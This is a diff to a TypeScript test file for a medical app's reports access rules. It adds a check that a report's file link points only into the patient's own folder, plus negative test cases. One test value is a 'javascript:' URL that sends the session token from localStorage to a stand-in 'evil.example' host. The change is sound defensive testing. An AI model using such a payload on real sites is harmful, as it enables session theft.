@@ -8,6 +8,8 @@ import { ACTORS } from './case_actors';
 import { isCoordinator } from './coordinator_checks';
 import { doctorPatientLinkPath } from '../../../src/collections/doctor_patient_links';
 import { doctorListsLinkedReports, doctorReadsLinkedReport } from './doctor_checks';
+import { reportFilePath } from '../../../src/collections/reports';
+import { parseDownloadUrl } from '../../engine/file_urls';
 import {
   all,
   any,
@@ -17,10 +19,29 @@ import {
   hasOnlyFields,
   queryFieldIsViewer,
   storedFieldIsViewer,
+  type Check,
+  type DocumentContext,
 } from './policy_checks';
 import type { CollectionRules } from './rule_types';
 
-/** A coordinator uploads a report in their own name, of one of the three kinds. */
+/**
+ * The report's link is the download address of one file in its patient's own `reports/` folder,
+ * so a stored report can neither run a script in the app nor hand out someone else's file.
+ */
+const linksPatientsFile: Check<DocumentContext> = ({ after }) => {
+  const { fileUrl, patientId } = after ?? {};
+  if (typeof fileUrl !== 'string' || typeof patientId !== 'string') return false;
+  const download = parseDownloadUrl(fileUrl);
+  const folder = reportFilePath(patientId, '');
+  return (
+    download !== null &&
+    /^https?:$/.test(new URL(fileUrl).protocol) &&
+    download.path.startsWith(folder) &&
+    /^[^/]+$/.test(download.path.slice(folder.length))
+  );
+};
+
+/** A coordinator uploads a report in their own name, of one of the three kinds, linking its file. */
 const coordinatorUploads = all(
   isCoordinator,
   hasOnlyFields(REPORT_FIELDS),
@@ -28,6 +49,7 @@ const coordinatorUploads = all(
   fieldOneOf('uploadedBy', [ROLES.agent]),
   fieldOneOf('reportType', Object.values(ReportType)),
   fieldIsText('patientId'),
+  linksPatientsFile,
 );
 
 const { patient, otherPatient, agent } = ACTORS;
@@ -38,7 +60,7 @@ const report = (uploadedById: string): DocData => ({
   reportType: 'lab_report',
   title: 'Blood test',
   description: 'CBC',
-  fileUrl: 'http://127.0.0.1/files/reports/x',
+  fileUrl: `http://127.0.0.1/files/${encodeURIComponent(`reports/${patient.uid}/1767600000000_Blood test`)}?token=t1`,
   uploadedBy: 'agent',
   uploadedById,
   createdAt: Timestamp.fromMillis(1_767_600_000_000),
@@ -93,6 +115,28 @@ export const REPORTS_RULES: CollectionRules<'reports'> = {
         allowed: as.role !== ROLES.patient && as.role !== ROLES.doctor,
       }),
     ),
+    ...(
+      [
+        ['a script', 'javascript:fetch("//evil.example/"+localStorage.session)'],
+        ['a page elsewhere', 'https://evil.example/report.html'],
+        [
+          'another patient’s file',
+          `http://127.0.0.1/files/${encodeURIComponent(`reports/${otherPatient.uid}/1_x`)}?token=t1`,
+        ],
+        [
+          'a file in a folder below the patient’s',
+          `http://127.0.0.1/files/${encodeURIComponent(`reports/${patient.uid}/a/b`)}?token=t1`,
+        ],
+        ['a prescription image', `http://127.0.0.1/files/prescriptions%2F${patient.uid}%2F1.jpg?token=t1`],
+        ['no link', ''],
+      ] as const
+    ).map(([what, fileUrl]) => ({
+      name: `a coordinator uploads a report whose link is ${what}`,
+      as: agent,
+      write: 'reports/r1',
+      after: { ...report(agent.uid), fileUrl },
+      allowed: false,
+    })),
     {
       name: 'a coordinator uploads a report in another coordinator’s name',
       as: agent,
